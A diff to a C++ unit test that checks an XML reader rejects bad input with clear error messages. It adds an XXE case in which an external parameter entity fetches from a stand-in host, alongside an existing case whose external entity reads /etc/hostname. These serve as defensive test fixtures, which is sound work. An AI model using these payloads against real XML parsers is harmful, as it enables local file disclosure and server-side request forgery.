@@ -42,6 +42,7 @@ TEST(HXMLWInterface, ErrorsNameTheFileAndTheProblem) {
       {"<a>\n<b>\n", "line 3"},
       {"<!DOCTYPE a [<!ENTITY e \"x\">]><a>&e;</a>", "declares entities"},
       {"<!DOCTYPE a [<!ENTITY e SYSTEM \"/etc/hostname\">]><a>&e;</a>", "declares entities"},
+      {"<!DOCTYPE a [<!ENTITY % p SYSTEM \"http://192.0.2.1/p\"> %p;]><a/>", "declares entities"},
   };
   for (const Case& c : cases) {
     std::string path = dir.write("bad.xml", c.content);
